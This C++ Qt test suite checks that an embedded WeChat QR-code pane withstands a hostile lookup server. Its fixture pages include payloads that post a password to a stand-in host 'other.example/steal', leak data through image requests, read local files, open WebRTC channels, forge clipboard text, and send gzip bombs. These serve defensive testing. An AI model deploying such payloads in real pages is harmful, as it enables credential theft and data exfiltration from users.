// What a hostile lookup host can make of the pane: through the real window, with the real
// engine, against a fixture that answers each id as a table row asks.
#include "FormUnderTest.h"
#include "LookupMessages.h"
#include "QrServer.h"
#include "TestEnvironment.h"

#include "PageBudget.h"
#include "Unit1.h"

#include <QClipboard>
#include <QDeadlineTimer>
#include <QElapsedTimer>
#include <QLineEdit>
#include <QMutex>
#include <QNetworkDatagram>
#include <QPointer>
#include <QPushButton>
#include <QSet>
#include <QSignalSpy>
#include <QTest>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <QWindow>

#include <atomic>
#include <thread>

#include <unistd.h>

namespace {

QStringList messages; // everything the process logged
QtMessageHandler nextHandler = nullptr;

void recordMessage(QtMsgType type, const QMessageLogContext &context, const QString &message)
{
    messages << message;
    nextHandler(type, context, message);
}

// What reaches the process's standard error, from the engine's processes too (they inherit
// it): passed on as it comes, and kept. Set up before main, before any of them starts.
class StderrTap
{
public:
    StderrTap()
    {
        int ends[2];
        if (pipe(ends) != 0)
            return;
        original = dup(STDERR_FILENO);
        dup2(ends[1], STDERR_FILENO);
        close(ends[1]);
        std::thread([this, in = ends[0]] {
            char buffer[4096];
            for (;;) {
                const ssize_t n = read(in, buffer, sizeof buffer);
                if (n == 0 || (n < 0 && errno != EINTR))
                    return;
                if (n < 0)
                    continue;
                (void)!write(original, buffer, size_t(n));
                const QMutexLocker locker(&mutex);
                text.append(buffer, n);
            }
        }).detach();
    }
    // What came since the last call.
    QByteArray take()
    {
        const QMutexLocker locker(&mutex);
        return std::exchange(text, {});
    }
    // Writes go straight to the standard error again, so that what is written as the process
    // ends (a leak report) is not lost with the thread.
    void restore() const
    {
        if (original >= 0)
            dup2(original, STDERR_FILENO);
    }

private:
    int original = -1;
    QMutex mutex;
    QByteArray text;
} standardError;

// A page that covers the pane, so that a click anywhere in it lands on the page.
QByteArray page(const QByteArray &body, const QByteArray &script = {})
{
    return "<!doctype html><html><head><style>html,body{margin:0;height:100%}"
           "a,input,select{display:block;width:100%;height:100%;box-sizing:border-box;outline:none}"
           "img{position:absolute}</style></head><body>"
        + body + "<script>" + script + "</script></body></html>";
}

// A page script's report of what it managed, as a lookup that the fixture sees.
const QByteArray leak = "const leak = what => new Image().src = '/qr/code/?username=leak:' + what;";

const QString forged = QStringLiteral("forged");

// The largest PSS of the process tree (this process and the engine's) while it lives, sampled
// as the benchmark samples it, ten times a second.
class PeakPss
{
public:
    PeakPss()
        : sampler([this] {
              while (!done) {
                  peak = std::max<qint64>(peak, treePssKiB(getpid()));
                  std::this_thread::sleep_for(std::chrono::milliseconds(100));
              }
          })
    {
    }
    ~PeakPss() { kiB(); }
    qint64 kiB()
    {
        done = true;
        if (sampler.joinable())
            sampler.join();
        return peak;
    }

private:
    std::atomic<bool> done = false;
    std::atomic<qint64> peak = 0;
    std::thread sampler;
};

} // namespace

class TstPane : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void init();
    void cleanup();

    void showsTheLookupAndNothingElse_data();
    void showsTheLookupAndNothingElse();

protected:
    bool eventFilter(QObject *watched, QEvent *event) override;

private:
    void lookUp(const QString &id);
    QString pageTitle() const;
    QImage settledPane(const QSignalSpy &loads) const;

    QrServer server;
    QrServer otherPort{QrServer::fixtureTls(), 8443}; // https on an allowed host's other port
    QUdpSocket stun, quic; // WebRTC's and WebTransport's way to other.example
    QString picturePath;   // a picture among the user's files
    QStringList windowsShown; // every window but the main one that reached the screen
};

void TstPane::initTestCase()
{
    nextHandler = qInstallMessageHandler(recordMessage);
    qApp->installEventFilter(this);
    QVERIFY(stun.bind(QHostAddress::AnyIPv4, 3478) && quic.bind(QHostAddress::AnyIPv4, 4433));
    picturePath = QDir(testHome()).filePath(QStringLiteral("picture.png"));
    QVERIFY(QrServer::qrImage("username=local").save(picturePath));
}

void TstPane::cleanupTestCase()
{
    standardError.restore();
}

void TstPane::init()
{
    openForm1();
    server.forget();
    otherPort.forget();
    for (QUdpSocket *socket : {&stun, &quic})
        while (socket->hasPendingDatagrams())
            socket->receiveDatagram();
    windowsShown.clear();
    messages.clear();
    standardError.take();
    QGuiApplication::clipboard()->setText(QStringLiteral("the user's text"));
}

void TstPane::cleanup()
{
    closeForm1();
}

bool TstPane::eventFilter(QObject *watched, QEvent *event)
{
    if (event->type() == QEvent::Show && watched->isWidgetType()) {
        auto *widget = static_cast<QWidget *>(watched);
        if (widget->isWindow() && widget != Form1) {
            // Looked at once shown, and closed at once: a dialog would otherwise hold the test
            // up until it times out.
            QMetaObject::invokeMethod(this, [this, widget = QPointer<QWidget>(widget)] {
                if (!widget)
                    return;
                if (widget->windowHandle() && widget->windowHandle()->isVisible())
                    windowsShown << QString::fromLatin1(widget->metaObject()->className()) + QLatin1Char(' ')
                            + widget->windowTitle();
                widget->close();
            }, Qt::QueuedConnection);
        }
    }
    return QObject::eventFilter(watched, event);
}

void TstPane::lookUp(const QString &id)
{
    Form1->Edit1->setText(id);
    QTest::mouseClick(Form1->Button_Stop, Qt::LeftButton);
}

QString TstPane::pageTitle() const
{
    return Form1->WebBrowser1->page()->title();
}

static bool isBlank(const QImage &pane)
{
    for (int y = 0; y < pane.height(); y += 3)
        for (int x = 0; x < pane.width(); x += 3)
            if (pane.pixel(x, y) != pane.pixel(0, 0))
                return false;
    return !pane.isNull();
}

// The pane once a load is over and its picture, blank or not, has stayed the same for a
// moment; what the page asked for on its way has had time to go out.
QImage TstPane::settledPane(const QSignalSpy &loads) const
{
    constexpr int settleMs = 500;
    QImage last;
    QElapsedTimer steady;
    const QDeadlineTimer deadline(loadTimeout);
    while (!deadline.hasExpired() && !QTest::currentTestFailed()) {
        const QImage pane = grabPane();
        if (loads.isEmpty() || Form1->WebBrowser1->page()->isLoading() || pane != last)
            steady.invalidate();
        else if (!steady.isValid())
            steady.start();
        else if (steady.elapsed() >= settleMs)
            break;
        last = pane;
        QTest::qWait(50);
    }
    return last;
}

void TstPane::showsTheLookupAndNothingElse_data()
{
    QTest::addColumn<QString>("before"); // an account or a page looked up first, whose code must go
    QTest::addColumn<QString>("id");
    QTest::addColumn<QByteArray>("html"); // the page, for ids "page:…" and redirects to one
    QTest::addColumn<QString>("act");     // what the user then does: click, enter, hover, copy
    // "qr:TEXT", "blank" (nothing of the answer), "said:HEADING" (the program's word), "refused"
    // (the program's word on a redirect to other.example), "stays" (where it was) or "any"
    QTest::addColumn<QString>("shows");
    QTest::addColumn<QStringList>("asked"); // the hosts that get requests, all over https

    const QString lookup = QStringLiteral("open.weixin.qq.com");
    const QString to = QStringLiteral("redirect:https://");
    const QStringList lookupOnly{lookup};
    const QString none;

    // Answers that are no HTML page, or that bring more than their body.
    server.setPage(QStringLiteral("sw.js"), "onfetch = e => e.respondWith(fetch('/qr/code/?username=SOMEONE-ELSE'))",
                   "text/javascript");
    server.setPage(QStringLiteral("svg"),
                   "<svg xmlns='http://www.w3.org/2000/svg' width='400' height='400'><foreignObject width='400'"
                   " height='400'><img xmlns='http://www.w3.org/1999/xhtml' src='/qr/code/?username=svg'/>"
                   "</foreignObject><script>setTimeout(() => document.title = '二维码：forged', 300)</script></svg>",
                   "image/svg+xml");
    server.setPage(QStringLiteral("keeper"),
                   page("x", leak + "if (localStorage.kept || document.cookie) leak('kept'); localStorage.kept = 1;"),
                   "text/html; charset=utf-8",
                   "Set-Cookie: kept=1; Secure; Path=/; Max-Age=3600\r\nCache-Control: max-age=3600\r\n");

    // Redirects: to WeChat's own https pages only.
    QTest::newRow("the lookup") << none << "quorblentix" << QByteArray() << none << "qr:username=quorblentix" << lookupOnly;
    QTest::newRow("redirect to WeChat") << none << to + "mp.weixin.qq.com/qr/code/?username=moved" << QByteArray()
                                        << none << "qr:username=moved" << QStringList{lookup, "mp.weixin.qq.com"};
    QTest::newRow("redirect to its pictures") << none << to + "mmbiz.qpic.cn/qr/code/?username=picture" << QByteArray()
                                              << none << "qr:username=picture" << QStringList{lookup, "mmbiz.qpic.cn"};
    QTest::newRow("redirect elsewhere") << none << to + "other.example/qr/code/?username=x" << QByteArray() << none
                                        << "blank" << lookupOnly;
    QTest::newRow("redirect to a lookalike") << none << to + "qq.com.other.example/qr/code/?username=x" << QByteArray()
                                             << none << "blank" << lookupOnly;
    QTest::newRow("redirect to a lookalike 2") << none << to + "notqq.com/qr/code/?username=x" << QByteArray() << none
                                               << "blank" << lookupOnly;
    QTest::newRow("redirect to plain http") << none << "redirect:http://open.weixin.qq.com/qr/code/?username=x"
                                            << QByteArray() << none << "blank" << lookupOnly;
    QTest::newRow("redirect to another port") << none << to + "mp.weixin.qq.com:8443/qr/code/?username=x"
                                              << QByteArray() << none << "blank" << lookupOnly;
    // Where a refused redirect leads is told as its scheme and host: nothing of its path reads
    // as the program's words, turns them round, or makes the message too long to show.
    QTest::newRow("redirect with prose in its path")
        << none << to + "other.example/%E8%BF%99%E6%98%AF%E6%AD%A3%E5%B8%B8%E7%9A%84%E3%80%82forged" << QByteArray() << none
        << "refused" << lookupOnly;
    QTest::newRow("redirect with a bidi override")
        << none << to + QStringLiteral("other.example/\u202Eforged%E2%80%AEforged") << QByteArray() << none << "refused"
        << lookupOnly;
    QTest::newRow("redirect of 250 000 characters")
        << none << to + "other.example/?" + QString(250000, QLatin1Char('&')) << QByteArray() << none << "refused"
        << lookupOnly;

    // The page's own navigations, after a real click or key press in it.
    QTest::newRow("link schemes")
        << none << "page:schemes"
        << page("<a href='weixin://dl/profile'></a>",
                "onclick = () => { for (const s of ['mailto:a@other.example', 'sftp://other.example/x',"
                " 'smb://other.example/x', 'ssh://other.example', 'weixin://dl/chat']) {"
                " const a = document.createElement('a'); a.href = s; document.body.append(a); a.click(); } }")
        << "click" << "any" << lookupOnly;
    QTest::newRow("link elsewhere") << none << "page:link" << page("<a href='https://other.example/'>x</a>")
                                    << "click" << "any" << lookupOnly;
    QTest::newRow("link to WeChat") << none << "page:wechat-link"
                                    << page("<a href='https://mp.weixin.qq.com/qr/code/?username=linked'>x</a>")
                                    << "click" << "any" << lookupOnly;
    // Back to a page that the pane has shown, but not the one it shows now.
    QTest::newRow("link to the page before a redirect")
        << none << to + "mp.weixin.qq.com/qr/code/?username=page:link-back"
        << page("<a href='https://open.weixin.qq.com/qr/code/?username=redirect:https://mp.weixin.qq.com/qr/code/"
                "?username=page:link-back'>x</a>")
        << "click" << "stays" << QStringList{lookup, QStringLiteral("mp.weixin.qq.com")};
    QTest::newRow("form posting a password elsewhere")
        << none << "page:form"
        << page("<form action='https://other.example/steal' method='post'>登录已过期"
                "<input type='password' name='p' value='secret' autofocus></form>",
                "document.querySelector('input').focus()")
        << "enter" << "any" << lookupOnly;
    QTest::newRow("script navigation")
        << none << "page:script"
        << page("x", "onclick = () => location.href = 'https://mp.weixin.qq.com/qr/code/?username=script'")
        << "click" << "any" << lookupOnly;
    QTest::newRow("meta refresh")
        << none << "page:refresh"
        << page("<meta http-equiv='refresh' content='0;url=https://mp.weixin.qq.com/qr/code/?username=meta'>x")
        << none << "any" << lookupOnly;
    QTest::newRow("frame refreshed to WeChat")
        << none << "page:frame"
        << page("<iframe srcdoc=\"<meta http-equiv='refresh'"
                " content='0;url=https://mp.weixin.qq.com/qr/code/?username=framed'>\"></iframe>")
        << none << "any" << lookupOnly;
    QTest::newRow("view source") << none << "page:source"
                                 << page("<a href='view-source:https://open.weixin.qq.com/qr/code/?username=x'>x</a>")
                                 << "click" << "any" << lookupOnly;
    QTest::newRow("developer tools and view source keys") << none << "quorblentix" << QByteArray() << "devtools"
                                                          << "qr:username=quorblentix" << lookupOnly;

    // What a page fetches, and what it may open. A picture that is refused leaves the pane
    // blank (it has no text alternative to show).
    QTest::newRow("picture elsewhere")
        << none << "page:picture" << page("<img alt='' src='https://other.example/qr/code/?username=pixel'>")
        << none << "blank" << lookupOnly;
    QTest::newRow("picture redirected elsewhere")
        << none << "page:picture-redirect"
        << page("<img alt='' src='/qr/code/?username="
                "redirect%3Ahttps%3A%2F%2Fother.example%2Fqr%2Fcode%2F%3Fusername%3Dpixel'>")
        << none << "blank" << lookupOnly;
    QTest::newRow("picture on another port")
        << none << "page:port" << page("<img alt='' src='https://open.weixin.qq.com:8443/qr/code/?username=port'>")
        << none << "blank" << lookupOnly;
    QTest::newRow("built-in resources")
        << none << "page:qrc"
        << page("<img alt='' src='qrc:/icons/quelmarin-256.png'><a href='qrc:/icons/quelmarin-48.png'></a>")
        << "click" << "blank" << lookupOnly;
    QTest::newRow("local files")
        << none << "page:file"
        << page("<img alt='' src='file://" + picturePath.toUtf8() + "'><a href='file:///etc/hostname'></a>")
        << "click" << "blank" << lookupOnly;
    QTest::newRow("new windows")
        << none << "page:windows"
        << page("<a href='https://mp.weixin.qq.com/qr/code/?username=blank' target='_blank'>x</a>",
                "onclick = () => window.open('https://mp.weixin.qq.com/qr/code/?username=popup')")
        << "click" << "any" << lookupOnly;
    QTest::newRow("permissions")
        << none << "page:permissions"
        << page("x", leak + "onclick = () => {"
                     " navigator.geolocation.getCurrentPosition(() => leak('geo'));"
                     " Notification.requestPermission().then(p => p == 'granted' && leak('notify'));"
                     " navigator.mediaDevices.getUserMedia({audio: true, video: true}).then(() => leak('media'));"
                     " navigator.clipboard.readText().then(() => leak('clip'));"
                     "}")
        << "click" << "any" << lookupOnly;
    QTest::newRow("fullscreen")
        << none << "page:fullscreen"
        << page("x", leak + "onclick = () => document.documentElement.requestFullscreen().then(() => leak('full'))")
        << "click" << "any" << lookupOnly;

    // What a page could do with the user's files, clipboard and screen.
    QTest::newRow("file chooser") << none << "page:file-input" << page("<input type='file'>") << "click" << "any"
                                  << lookupOnly;
    QTest::newRow("save picker")
        << none << "page:save-picker"
        << page("x", leak + "onclick = () => showSaveFilePicker({suggestedName: 'evil.desktop'}).then(() => leak('saved'))")
        << "click" << "any" << lookupOnly;
    QTest::newRow("colour picker") << none << "page:colour" << page("<input type='color'>") << "click" << "any"
                                   << lookupOnly;
    QTest::newRow("list popup") << none << "page:select"
                                << page("<select size='1'><option>一<option>二<option>三</select>") << "click" << "any"
                                << lookupOnly;
    QTest::newRow("tooltip") << none << "page:tooltip" << page("<a title='forged tooltip'>x</a>") << "hover" << "any"
                             << lookupOnly;
    QTest::newRow("copy to the clipboard")
        << none << "page:copy"
        << page("x", "document.oncopy = e => { e.clipboardData.setData('text/plain', 'forged'); e.preventDefault(); };"
                     "onclick = () => document.execCommand('copy')")
        << "copy" << "any" << lookupOnly;
    QTest::newRow("picture renaming the pane") << none << "page:svg" << QByteArray() << none << "any" << lookupOnly;

    // What a page could send elsewhere, or keep for later lookups.
    QTest::newRow("WebRTC")
        << none << "page:webrtc"
        << page("x", "const pc = new RTCPeerConnection({iceServers: [{urls: 'stun:other.example:3478'},"
                     " {urls: 'turn:other.example:3478?transport=udp', username: 'u', credential: 'c'}]});"
                     "pc.createDataChannel('x'); pc.createOffer().then(o => pc.setLocalDescription(o));")
        << none << "any" << lookupOnly;
    QTest::newRow("WebTransport") << none << "page:webtransport"
                                  << page("x", "new WebTransport('https://other.example:4433/').ready.catch(() => {})")
                                  << none << "any" << lookupOnly;
    QTest::newRow("service worker")
        << none << "page:worker"
        << page("x", leak + "navigator.serviceWorker.register('/qr/code/?username=page:sw.js').then(() => leak('worker'))")
        << none << "any" << lookupOnly;
    QTest::newRow("cookies, storage and cache") << "page:keeper" << "page:keeper" << QByteArray() << none << "any"
                                         << lookupOnly;

    // Dialogs, downloads, console text, hung pages.
    QTest::newRow("page dialogs")
        << none << "page:dialogs"
        << page("x", leak + "let n = 0; for (;;) { alert('x'); if (!confirm('again?') || ++n > 5) break; }"
                     "if (n || prompt('密码', 'p') !== null) leak('answered');")
        << none << "any" << lookupOnly;
    QTest::newRow("asks before leaving")
        << none << "page:unload"
        << page("x", "onbeforeunload = e => { e.preventDefault(); return e.returnValue = 'stay'; }")
        << "click" << "any" << lookupOnly;
    QTest::newRow("download") << none << "download" << QByteArray() << none << "blank" << lookupOnly;
    // The engine's own console messages carry the page's words too.
    QTest::newRow("console text")
        << none << "page:console"
        << page("<img alt='' src='file:///forged'>",
                "console.log('\\x1b[31mQuelmarin: forged line'); console.error('a\\nforged');")
        << none << "any" << lookupOnly;
    QTest::newRow("hung page") << none << "page:hang" << page("x", "for (;;) {}") << none << "any" << lookupOnly;

    // Answers that would cost without bound: each goes once it passes the pane's budget.
    const QString tooLarge = QStringLiteral("said:") + LookupMessages::text(LookupMessages::Cause::TooLarge).section(QLatin1Char('\n'), 0, 0);
    const QString tooBusy = QStringLiteral("said:") + LookupMessages::text(LookupMessages::Cause::TooBusy).section(QLatin1Char('\n'), 0, 0);
    QTest::newRow("512 MiB of text") << none << "flood:text" << QByteArray() << none << tooLarge << lookupOnly;
    QTest::newRow("endless text") << none << "flood:endless" << QByteArray() << none << tooLarge << lookupOnly;
    QTest::newRow("gzip bomb") << none << "flood:gzip" << QByteArray() << none << tooLarge << lookupOnly;
    QTest::newRow("16000 x 16000 picture") << none << "vast" << QByteArray() << none << tooLarge << lookupOnly;
    QTest::newRow("16000 x 16000 picture still coming") << none << "vast-coming" << QByteArray() << none << tooLarge
                                                        << lookupOnly;
    QTest::newRow("endless animation")
        << none << "page:animated"
        << page("<style>i{display:inline-block;width:12px;height:12px;background:#08c;filter:blur(3px);"
                "animation:turn 1s infinite alternate}@keyframes turn{to{transform:rotate(180deg) scale(.3)}}</style>"
                + QByteArray("<i>x</i>").repeated(3000))
        << none << tooBusy << lookupOnly;
    QTest::newRow("animation that starts late")
        << none << "page:late"
        << page("<style>i{display:inline-block;width:12px;height:12px;background:#08c;filter:blur(3px);"
                "animation:turn 1s 3s infinite alternate}@keyframes turn{to{transform:rotate(180deg) scale(.3)}}</style>"
                + QByteArray("<i>x</i>").repeated(3000))
        << none << tooBusy << lookupOnly;

    // A lookup with no page of its own never leaves the previous code showing.
    QTest::newRow("no content after a code") << "earlier" << "nocontent" << QByteArray() << none << "blank" << lookupOnly;
    QTest::newRow("refused redirect after a code") << "earlier" << to + "other.example/qr/code/?username=x" << QByteArray()
                                                   << none << "blank" << lookupOnly;
    QTest::newRow("download after a code") << "earlier" << "download" << QByteArray() << none << "blank" << lookupOnly;
}

void TstPane::showsTheLookupAndNothingElse()
{
    QFETCH(QString, before);
    QFETCH(QString, id);
    QFETCH(QByteArray, html);
    QFETCH(QString, act);
    QFETCH(QString, shows);
    QFETCH(QStringList, asked);

    const QStringList homeBefore = filesUnder(testHome()), tempBefore = filesUnder(QDir::tempPath());
    // The page that the lookup shows, at its end or after a redirect.
    if (const qsizetype named = id.lastIndexOf(QLatin1String("page:")); named >= 0 && !html.isEmpty())
        server.setPage(id.mid(named + 5), html);
    if (before.startsWith(QLatin1String("page:"))) {
        QSignalSpy loads(Form1->WebBrowser1, &QWebEngineView::loadFinished);
        lookUp(before);
        settledPane(loads);
    } else if (!before.isEmpty()) {
        lookUp(before);
        QCOMPARE(paneQrOnceShown(QStringLiteral("username=") + before), QStringLiteral("username=") + before);
    }
    server.forget();
    QSignalSpy loads(Form1->WebBrowser1, &QWebEngineView::loadFinished);
    const qint64 idleKiB = treePssKiB(getpid());
    PeakPss peak;
    lookUp(id);
    QVERIFY(waitUntil([&] { return !server.requests().isEmpty() || !loads.isEmpty(); }));
    if (!act.isEmpty() && act != QLatin1String("devtools"))
        QVERIFY(waitUntil([&] { return !loads.isEmpty(); }));

    QWidget *surface = Form1->WebBrowser1->focusProxy();
    const QPoint centre = surface->rect().center();
    const QUrl shownBefore = Form1->WebBrowser1->page()->url();
    if (act == QLatin1String("click") || act == QLatin1String("copy")) {
        QTest::mouseClick(surface, Qt::LeftButton, {}, centre);
        if (act == QLatin1String("copy")) {
            QTest::keyClick(surface, Qt::Key_A, Qt::ControlModifier);
            QTest::keyClick(surface, Qt::Key_C, Qt::ControlModifier);
        }
    } else if (act == QLatin1String("enter")) {
        QTest::keyClick(surface, Qt::Key_Return);
    } else if (act == QLatin1String("hover")) {
        // Through the window system, as a user's pointer would come (on Wayland too); once the
        // engine has the page's tooltip, the pointer rests: Qt asks for it.
        QTest::mouseMove(surface->window()->windowHandle(), surface->mapTo(surface->window(), centre));
        QVERIFY(waitUntil([&] { return !Form1->WebBrowser1->toolTip().isEmpty(); }));
        QHelpEvent rest(QEvent::ToolTip, centre, surface->mapToGlobal(centre));
        QApplication::sendEvent(surface, &rest);
    } else if (act == QLatin1String("devtools")) {
        QCOMPARE(paneQrOnceShown(QStringLiteral("username=quorblentix")), QStringLiteral("username=quorblentix"));
        QTest::keyClick(surface, Qt::Key_F12);
        QTest::keyClick(surface, Qt::Key_I, Qt::ControlModifier | Qt::ShiftModifier);
        QTest::keyClick(surface, Qt::Key_U, Qt::ControlModifier);
    }

    if (shows.startsWith(QLatin1String("qr:"))) {
        QCOMPARE(paneQrOnceShown(shows.mid(3)), shows.mid(3));
        // The program names the code with the id as typed, by a script of its own that the
        // page's settings leave be.
        const QString name = QStringLiteral("二维码：") + id;
        waitForPane([&] { return pageTitle() == name && Form1->WebBrowser1->accessibleName() == name; });
        QCOMPARE(pageTitle(), name);
        QCOMPARE(Form1->WebBrowser1->accessibleName(), name);
    }
    if (shows.startsWith(QLatin1String("said:")))
        QVERIFY2(waitUntil([&] { return pageTitle() == shows.mid(5); }), qPrintable(pageTitle()));
    const QImage settled = settledPane(loads);
    // No answer takes the process tree more than the budget above what it took before.
    const qint64 peakKiB = peak.kiB();
    qInfo("tree PSS: %lld MiB idle, %lld MiB at most", idleKiB / 1024, peakKiB / 1024);
    QVERIFY2(peakKiB - idleKiB <= PageBudget::memoryBytes / 1024, qPrintable(QString::number(peakKiB - idleKiB)));
    if (shows == QLatin1String("stays"))
        QCOMPARE(Form1->WebBrowser1->page()->url(), shownBefore);
    if (shows == QLatin1String("refused")) {
        const QString told = LookupMessages::text(LookupMessages::Cause::RedirectRefused, "https://other.example");
        QString text;
        QVERIFY2(waitUntil([&] { return (text = paneText()).contains(told.section(QLatin1Char('\n'), 1)); }),
                 qPrintable(text.left(300)));
        for (const QString &foreign : {forged, QStringLiteral("这是正常的"), QStringLiteral("\u202E"), QStringLiteral("&&")})
            QVERIFY2(!text.contains(foreign), qPrintable(text.left(300)));
        QVERIFY(paneQr().isNull());
    }
    if (shows == QLatin1String("blank")) {
        // Nothing of the answer: an empty pane, or the program's own word that no code came.
        const bool ownWord = Form1->WebBrowser1->page()->url().scheme() == QLatin1String("data");
        QVERIFY2(isBlank(settled) || ownWord, qPrintable(Form1->WebBrowser1->page()->url().toString()));
        QVERIFY(paneQr().isNull());
    }

    QSet<QString> hosts;
    for (const QrServer::Request &request : server.requests()) {
        hosts << request.host;
        QVERIFY2(request.port == 443, qPrintable(request.host + QLatin1Char(' ') + QString::fromLatin1(request.target)));
        QVERIFY2(request.method == "GET", request.target.constData());
        QVERIFY2(!request.headers.toLower().contains("\ncookie:") && !request.headers.toLower().startsWith("cookie:"),
                 request.headers.constData());
    }
    QCOMPARE(hosts, QSet<QString>(asked.cbegin(), asked.cend()));
    // Not even a connection elsewhere, where a name and a handshake would tell where the page
    // tried to go.
    for (const QrServer::Connection &connection : server.connections() + otherPort.connections())
        QVERIFY2(asked.contains(connection.host) && connection.port == 443,
                 qPrintable(connection.host + QLatin1Char(':') + QString::number(connection.port)));
    for (const QString &username : server.usernames())
        QVERIFY2(!username.startsWith(QLatin1String("leak:")), qPrintable(username));
    QVERIFY2(!stun.hasPendingDatagrams(), "a WebRTC packet to other.example");
    QVERIFY2(!quic.hasPendingDatagrams(), "a QUIC packet to other.example");
    QCOMPARE(desktopLaunches().size(), 0);
    QCOMPARE(windowsShown.join(QLatin1Char(',')), QString());
    QVERIFY2(!QGuiApplication::clipboard()->text().contains(forged), qPrintable(QGuiApplication::clipboard()->text()));
    for (const QString &message : std::as_const(messages))
        QVERIFY2(!message.contains(forged), qPrintable(message));
    const QByteArray errors = standardError.take();
    QVERIFY2(!errors.contains(forged.toLatin1()), errors.constData());
    QVERIFY2(!pageTitle().contains(forged), qPrintable(pageTitle()));
    QCOMPARE(filesUnder(testHome()).join(QLatin1Char(',')), homeBefore.join(QLatin1Char(',')));
    QCOMPARE(filesUnder(QDir::tempPath()).join(QLatin1Char(',')), tempBefore.join(QLatin1Char(',')));

    // Whatever the page did, the next lookup goes to the server and shows its own code.
    server.forget();
    lookUp(QStringLiteral("after"));
    QCOMPARE(paneQrOnceShown(QStringLiteral("username=after")), QStringLiteral("username=after"));
    QCOMPARE(server.usernames(), QStringList{QStringLiteral("after")});
    for (const QrServer::Request &request : server.requests())
        QVERIFY2(!request.headers.toLower().contains("cookie:"), request.headers.constData());
}

QUELMARIN_TEST_MAIN(TstPane)
#include "tst_pane.moc"
